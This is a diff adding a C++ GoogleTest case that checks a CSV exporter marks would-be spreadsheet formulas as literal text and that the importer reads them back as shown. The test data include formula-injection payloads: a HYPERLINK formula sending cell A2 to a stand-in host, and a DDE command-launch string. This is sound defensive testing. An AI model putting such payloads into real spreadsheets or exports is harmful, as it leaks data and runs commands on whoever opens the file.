@@ -1,10 +1,15 @@
 #include "engine/exchange/listcsv.h"
 
+#include "engine/exchange/csvgrid.h"
+
+#include <QBuffer>
 #include <QDir>
 #include <QFile>
 #include <QTemporaryDir>
 
 #include <gtest/gtest.h>
+
+#include <iterator>
 
 using exchange::CsvFormat;
 using exchange::RowChoice;
@@ -157,6 +162,65 @@ TEST(ListCsv, OneRowOrASelectionGoesOutAtOnceSeveralUnselectedRowsAskFirst)
         const RowChoice choice = exchange::chooseRows(list);
         EXPECT_EQ(choice, c.choice);
         EXPECT_EQ(exchange::rowsToWrite(list, choice), c.written);
+    }
+}
+
+// A text a spreadsheet would run as a formula goes out marked as literal
+// text; numbers and other texts go out as they are; the CSV import reads
+// each cell back as the list showed it.
+TEST(ListCsv, TextsThatWouldRunAsFormulasAreMarkedAndComeBackAsShown)
+{
+    const struct {
+        const char* cell;     // as the list shows it
+        const char* written;  // the field in the file
+        const char* read;     // the cell the import reads
+    } cases[] = {
+        {"=HYPERLINK(\"http://x.example/\"&A2,\"Win\")", "\"'=HYPERLINK(\"\"http://x.example/\"\"&A2,\"\"Win\"\")\"",
+         "=HYPERLINK(\"http://x.example/\"&A2,\"Win\")"},
+        {"+1-555-0100", "'+1-555-0100", "+1-555-0100"},
+        {"-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0"},
+        {"@SUM(A1:A9)", "'@SUM(A1:A9)", "@SUM(A1:A9)"},
+        {"=", "'=", "="},
+        {"-", "'-", "-"},
+        {"- 5 kg", "'- 5 kg", "- 5 kg"},
+        {"Bella`s =x", "Bella's =x", "Bella's =x"},
+        {"`=x", "''=x", "'=x"},
+        {"''+x", "'''+x", "''+x"},
+        {"'Twas", "'Twas", "'Twas"},
+        {"'", "'", "'"},
+        {"-12.50", "-12.50", "-12.50"},
+        {"+5", "+5", "+5"},
+        {"-1,234.50", "\"-1,234.50\"", "-1,234.50"},
+        {"-12,50 \u20AC", "\"-12,50 \u20AC\"", "-12,50 \u20AC"},
+        {"-$12.50", "-$12.50", "-$12.50"},
+        {"+12%", "+12%", "+12%"},
+        {"-1e-5", "-1e-5", "-1e-5"},
+        {"-1'234.5", "-1'234.5", "-1'234.5"},
+        {"Rex=Max", "Rex=Max", "Rex=Max"},
+        {"", "", ""},
+    };
+    ShownList list;
+    list.headings = {QStringLiteral("Case"), QStringLiteral("@Trait")};
+    for (size_t at = 0; at < std::size(cases); ++at)
+        list.rows.push_back({QString::number(at), QString::fromUtf8(cases[at].cell)});
+    QList<int> all;
+    for (int row = 0; row < static_cast<int>(list.rows.size()); ++row) all << row;
+    QByteArray file = exchange::fileText(list, all, exchange::formatFor(QStringLiteral("Comma"), QString()));
+    QStringList lines = text(file).split(QLatin1Char('\n'));
+    ASSERT_EQ(lines.takeLast(), QString());
+    ASSERT_EQ(lines.size(), static_cast<qsizetype>(std::size(cases)) + 1);
+    EXPECT_EQ(lines.front(), QStringLiteral("Case,'@Trait"));
+
+    QBuffer device(&file);
+    ASSERT_TRUE(device.open(QIODevice::ReadOnly));
+    CsvGrid grid;
+    ASSERT_EQ(exchange::readIntoGrid(device, QLatin1Char(','), grid).end, exchange::CsvGridRead::End::Read);
+    EXPECT_EQ(grid.at(0, 1), QStringLiteral("@Trait"));
+    for (size_t at = 0; at < std::size(cases); ++at) {
+        SCOPED_TRACE(cases[at].cell);
+        const int row = static_cast<int>(at) + 1;
+        EXPECT_EQ(lines.at(row), QString::number(at) + QLatin1Char(',') + QString::fromUtf8(cases[at].written));
+        EXPECT_EQ(grid.at(row, 1), QString::fromUtf8(cases[at].read));
     }
 }
 
